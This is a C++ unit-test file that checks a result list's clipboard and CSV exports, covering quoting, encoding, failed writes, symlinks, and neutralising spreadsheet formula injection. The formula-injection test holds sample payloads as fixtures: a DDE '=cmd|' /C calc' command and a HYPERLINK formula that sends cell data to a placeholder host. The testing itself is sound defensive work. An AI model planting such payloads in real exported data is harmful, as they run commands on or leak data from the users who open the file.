/*
 * Checks the result list's three exports: copying the clicked row, copying all rows, and saving as
 * CSV. They are reached through the list's context menu and Ctrl+C, and save dialogs are answered
 * from a queue that each test fills in advance. The fixture lists rows of awkward values, and
 * python3's csv module reads every export back field by field, so quoting, line breaks and
 * encoding are compared with what the list shows. Choose right-clicks a row and then picks a menu
 * item, running event passes after each step so the handlers finish before the checks. The save
 * tests also inspect the recorded dialog requests, the error message, and which files exist
 * afterwards.
 */
#include "ui/list_export.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <sstream>
#include <string>
#include <utility>
#include <vector>

#include "app/event_loop.h"
#include "config/settings.h"
#include "core/ids.h"
#include "db/result_set.h"
#include "platform/toolkit.h"
#include "support/program.h"
#include "support/workspace.h"
#include "ui/main_window.h"
#include "ui/result_list.h"

namespace quarnel::testing {
namespace {

namespace fs = std::filesystem;
namespace p = platform;

using Texts = std::vector<std::string>;

// Values a spreadsheet must get back as they are listed.
const std::vector<Texts> kAwkward = {
    {"1", "plain", "Köln"},          {"2", "tab\there", "comma, and \"quotes\""},
    {"3", "two\nlines", "cr\r\nlf"}, {"4", "", " padded "},
    {"5", "\"", "latin1 M\xFCller"},  // not UTF-8: listed as its Windows-1252 character
};

// Rows as python3's csv module reads them from `file` with `delimiter`,
// each field in hex, so the comparison sees every byte.
std::vector<Texts> ParsedByPython(const fs::path& file, const std::string& delimiter) {
    // The script prints each field as 'x' followed by its UTF-8 bytes in hex. An empty field still
    // shows as the token "x", and spaces or tabs inside a value cannot split it into two tokens.
    WriteBytes("parse.py",
               "import csv, sys\n"
               "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
               "    for row in csv.reader(f, delimiter=sys.argv[2]):\n"
               "        print(' '.join('x' + v.encode('utf-8').hex() for v in row))\n");
    // The path and delimiter go to the shell inside single quotes, so the tab delimiter reaches
    // python as a literal tab character.
    EXPECT_EQ(Shell("python3 parse.py '" + file.string() + "' '" + delimiter + "' > parsed.txt"),
              0);
    std::vector<Texts> rows;
    std::istringstream lines(ReadBytes("parsed.txt"));
    std::string line;
    // Each printed line is one record as python's reader sees it, so a quoted field with an
    // embedded line break still belongs to a single row here.
    while (std::getline(lines, line)) {
        Texts row;
        std::istringstream fields(line);
        std::string hex;
        while (fields >> hex) {
            std::string value;
            // Decoding skips the leading 'x'. For "x6162", i=1 reads "61" and i=3 reads "62",
            // giving "ab"; i=5 stops because 6 is not below the size of 5. For a bare "x" the loop
            // never runs, giving an empty value.
            for (std::size_t i = 1; i + 1 < hex.size(); i += 2) {
                value += static_cast<char>(std::stoi(hex.substr(i, 2), nullptr, 16));
            }
            row.push_back(value);
        }
        rows.push_back(row);
    }
    return rows;
}

class ListExportTest : public Workspace {
protected:
    ResultSet results;
    void SetUp() override {
        Workspace::SetUp();
        EnsureToolkit();
        dialogs.Install();
        ResetProgramState(600, 400);
        Settings().FeedbackFromRowxOn = 1000;
        CreateMainWindow();
        p::ShowWindow(p::kMainWindow, p::ShowState::Normal);
        // Each kAwkward row splits into the row key (the "Nr" column) and two values, which is why
        // ColumnCount is 3 for three column names.
        results = ResultSet{};
        results.ColumnCount = 3;
        results.ResultColumnNames = {"Nr", "Name", "Ort"};
        for (const Texts& row : kAwkward) {
            ResultRow& r = results.rows.emplace_back();
            r.key = row[0];
            r.values = {row[1], row[2]};
        }
        FillResultList(results);
        // Draining here lets the freshly filled list settle before any test sends input.
        p::DrainEvents();
    }
    void TearDown() override {
        p::ReleaseToolkit();
        Workspace::TearDown();
    }
    // Four passes, each with 0 as its argument, give the queued menu and key events time to reach
    // their handlers.
    static void Passes() {
        for (int pass = 0; pass < 4; ++pass) {
            RunEventLoopPass(0);
        }
    }
    // The rows as the list shows them, header first.
    static std::vector<Texts> Listed() {
        std::vector<Texts> rows{{"Nr", "Name", "Ort"}};
        for (const Texts& row : kAwkward) {
            rows.push_back(row);
        }
        // The export writes the Windows-1252 byte of the last row as UTF-8 "ü". The expected rows
        // therefore carry the UTF-8 text, not the raw byte from kAwkward.
        rows.back()[2] = "latin1 Müller";
        return rows;
    }
    // Every choice right-clicks row index 1, so that row becomes the one a row copy works on.
    static void Choose(int id) {
        p::DrainEvents();
        p::SimulateContextMenu(kResultList, 1);
        Passes();
        p::SimulateMenuChoice(p::kMainWindow, id);
        Passes();
    }
    // Sorted file names in the workspace, compared before and after a save to show that no
    // leftover file remains.
    Texts Names() const {
        Texts names;
        for (const auto& entry : fs::directory_iterator(dir)) {
            names.push_back(entry.path().filename().string());
        }
        std::sort(names.begin(), names.end());
        return names;
    }
    // Queues an OK answer whose third field is the file name the save dialog returns.
    void AnswerFile(const std::string& path) {
        dialogs.answers.push_back({p::Answer::Ok, 0, path});
    }
};

TEST_F(ListExportTest, ContextMenuOnARowOffersTheExportItemsAndSelectsTheRow) {
    p::DrainEvents();
    p::SimulateContextMenu(kResultList, 2);
    Passes();
    EXPECT_EQ(p::ControlState(kResultList), 2);
    // Choose right-clicks index 1 again, so the copied row is the one keyed "2". Its tab field is
    // quoted, and `comma, and "quotes"` becomes `"comma, and ""quotes"""` with the inner quotes
    // doubled.
    Choose(kMenuCopyRow);
    EXPECT_EQ(p::ClipboardText(), "2\t\"tab\there\"\t\"comma, and \"\"quotes\"\"\"\n");
}

TEST_F(ListExportTest, AllRowsPastedAsTabSeparatedReadBackAsListed) {
    // The all-rows copy starts with the header, which is why Listed() begins with the column
    // names.
    Choose(kMenuCopyAllRows);
    WriteBytes("pasted.txt", p::ClipboardText());
    EXPECT_EQ(ParsedByPython("pasted.txt", "\t"), Listed());
}

TEST_F(ListExportTest, CtrlCCopiesTheSelectedRowAlone) {
    p::SetControlState(kResultList, 0);
    p::SetFocus(kResultList);
    p::DrainEvents();
    p::SimulateKeyStroke(p::kMainWindow, 'C', p::kModifierCtrl);
    Passes();
    // Values without tabs, quotes or line breaks are copied unquoted, and "Köln" stays UTF-8.
    EXPECT_EQ(p::ClipboardText(), "1\tplain\tKöln\n");
}

TEST_F(ListExportTest, SavedCsvReadsBackAsListedRowsWithCrLfRecords) {
    AnswerFile((dir / "export.csv").string());
    Choose(kMenuSaveCsv);
    ASSERT_EQ(dialogs.requests.size(), 1u);
    EXPECT_TRUE(dialogs.requests[0].save_file);
    EXPECT_EQ(dialogs.requests[0].text, "Als CSV speichern");
    EXPECT_EQ(dialogs.requests[0].file_name, "Ergebnis.csv");
    const std::string csv = ReadBytes("export.csv");
    // rfind with position 0 only matches at the start, so this checks that the file begins with
    // the header and the first record, each ended by CR LF.
    EXPECT_EQ(csv.rfind("Nr,Name,Ort\r\n1,plain,Köln\r\n", 0), 0u) << csv;
    EXPECT_EQ(ParsedByPython("export.csv", ","), Listed());
}

TEST_F(ListExportTest, CancelledDialogWritesNothing) {
    dialogs.answers.push_back({p::Answer::Cancel, 0, "export.csv"});
    Choose(kMenuSaveCsv);
    EXPECT_FALSE(fs::exists("export.csv"));
    // A cancel produces the dialog request alone, with no error message after it.
    EXPECT_EQ(dialogs.requests.size(), 1u);
}

TEST_F(ListExportTest, FailedWriteSaysSoAndLeavesNoPartialFile) {
    const std::string missing_folder = (dir / "fehlt" / "export.csv").string();
    AnswerFile(missing_folder);
    Choose(kMenuSaveCsv);
    // The second request is the error message that follows the failed write.
    ASSERT_EQ(dialogs.requests.size(), 2u);
    EXPECT_EQ(dialogs.requests[1].icon, p::MessageIcon::Error);
    EXPECT_EQ(dialogs.requests[1].text,
              "Die Datei '" + missing_folder + "' konnte nicht geschrieben werden!");
    // The write does not create the missing folder.
    EXPECT_FALSE(fs::exists(dir / "fehlt"));

    // A full disk in the middle of the write keeps the old file whole and
    // leaves no copy beside it.
    WriteBytes("export.csv", "alt\r\n");
    const Texts before = Names();
    dialogs.requests.clear();
    AnswerFile((dir / "export.csv").string());
    {
        // The header (13 bytes) plus the first record (15 bytes) already exceed the limit of 16,
        // so the write cannot finish. The block ends the limit before the file is read back.
        FileSizeLimit full(16);
        Choose(kMenuSaveCsv);
    }
    ASSERT_EQ(dialogs.requests.size(), 2u);
    EXPECT_EQ(dialogs.requests[1].icon, p::MessageIcon::Error);
    EXPECT_EQ(ReadBytes("export.csv"), "alt\r\n");
    // An unchanged listing shows that no temporary copy is left beside the old file.
    EXPECT_EQ(Names(), before);
}

// Cells a spreadsheet would run as formulas get a leading apostrophe;
// signed numbers stay numbers.
TEST_F(ListExportTest, CellsThatWouldRunAsFormulasStayText) {
    // Pairs each cell with its expected export. An apostrophe is put in front of a cell starting
    // with =, @, +, -, tab or CR unless the whole cell is a signed number. So "-5", "-0,5" and
    // "-1e5" stay as they are, while "-1,000.5", "-1e" and "-" get the apostrophe. "a=1" stays
    // because = is not its first character.
    const std::vector<std::pair<std::string, std::string>> cells = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Klick\")",
         "'=HYPERLINK(\"http://x.example/?\"&A1,\"Klick\")"},
        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
        {"@SUMME(A1)", "'@SUMME(A1)"},
        {"+1+2", "'+1+2"},
        {"-2+3", "'-2+3"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"-", "'-"},
        {"-1,000.5", "'-1,000.5"},
        {"+49 30 1234", "'+49 30 1234"},
        {"-1e", "'-1e"},
        {"-5", "-5"},
        {"+3.2", "+3.2"},
        {"-0,5", "-0,5"},
        {"-1e5", "-1e5"},
        {"-1.5E-3", "-1.5E-3"},
        {"-.5", "-.5"},
        {"a=1", "a=1"},
    };
    results = ResultSet{};
    results.ColumnCount = 2;
    // The header goes through the same rule, so "=Wert" is exported as "'=Wert".
    results.ResultColumnNames = {"Nr", "=Wert"};
    std::vector<Texts> expected{{"Nr", "'=Wert"}};
    for (std::size_t i = 0; i < cells.size(); ++i) {
        ResultRow& r = results.rows.emplace_back();
        r.key = std::to_string(i + 1);
        r.values = {cells[i].first};
        expected.push_back({r.key, cells[i].second});
    }
    FillResultList(results);

    AnswerFile((dir / "export.csv").string());
    Choose(kMenuSaveCsv);
    // The CSV file and the tab-separated copy must both read back as the same rows.
    EXPECT_EQ(ParsedByPython("export.csv", ","), expected);
    Choose(kMenuCopyAllRows);
    WriteBytes("pasted.txt", p::ClipboardText());
    EXPECT_EQ(ParsedByPython("pasted.txt", "\t"), expected);
    p::SetControlState(kResultList, 1);
    p::SetFocus(kResultList);
    p::DrainEvents();
    p::SimulateKeyStroke(p::kMainWindow, 'C', p::kModifierCtrl);
    Passes();
    // The row copy gets the same apostrophe. The single quotes and the bar inside the value need
    // no CSV quoting.
    EXPECT_EQ(p::ClipboardText(), "2\t'=cmd|' /C calc'!A0\n");
}

// The chosen name gets a new file: a link there is replaced, and the file
// it pointed to, or the name it dangled at, stays as it was.
TEST_F(ListExportTest, SavingOverALinkReplacesTheLinkItself) {
    WriteBytes("fremd.txt", "bleibt\n");
    // export.csv points to an existing file, while lose.csv points to a name that does not exist.
    fs::create_symlink("fremd.txt", "export.csv");
    fs::create_symlink("fehlt.txt", "lose.csv");
    for (const char* name : {"export.csv", "lose.csv"}) {
        AnswerFile((dir / name).string());
        Choose(kMenuSaveCsv);
        EXPECT_FALSE(fs::is_symlink(name)) << name;
        EXPECT_EQ(ReadBytes(name).rfind("Nr,Name,Ort\r\n1,plain,Köln\r\n", 0), 0u) << name;
    }
    EXPECT_EQ(ReadBytes("fremd.txt"), "bleibt\n");
    EXPECT_FALSE(fs::exists("fehlt.txt"));
    EXPECT_EQ(dialogs.requests.size(), 2u);
    // Apart from "run", the listing holds only the three names, so neither save left anything else
    // behind.
    EXPECT_EQ(Names(), (Texts{"export.csv", "fremd.txt", "lose.csv", "run"}));

    // A folder that takes no new file: a file of its own is rewritten in
    // place, a link cannot be replaced and its target is not written.
    fs::create_symlink("fremd.txt", "link.csv");
    WriteBytes("export.csv", "alt\r\n");
    WriteProtected sealed(dir);
    // Where sealing does not take hold, the checks below would prove nothing and are skipped.
    if (!sealed.Sealed()) {
        GTEST_SKIP() << "the folder cannot be sealed here";
    }
    AnswerFile((dir / "export.csv").string());
    Choose(kMenuSaveCsv);
    // In the sealed folder, a file that already exists is still rewritten with the export.
    EXPECT_EQ(ReadBytes("export.csv").rfind("Nr,Name,Ort\r\n", 0), 0u);
    dialogs.requests.clear();
    AnswerFile((dir / "link.csv").string());
    Choose(kMenuSaveCsv);
    // For the link, the save fails with an error message, and both the link and its target stay as
    // they were.
    ASSERT_EQ(dialogs.requests.size(), 2u);
    EXPECT_EQ(dialogs.requests[1].icon, p::MessageIcon::Error);
    EXPECT_TRUE(fs::is_symlink("link.csv"));
    EXPECT_EQ(ReadBytes("fremd.txt"), "bleibt\n");
}

}  // namespace
}  // namespace quarnel::testing
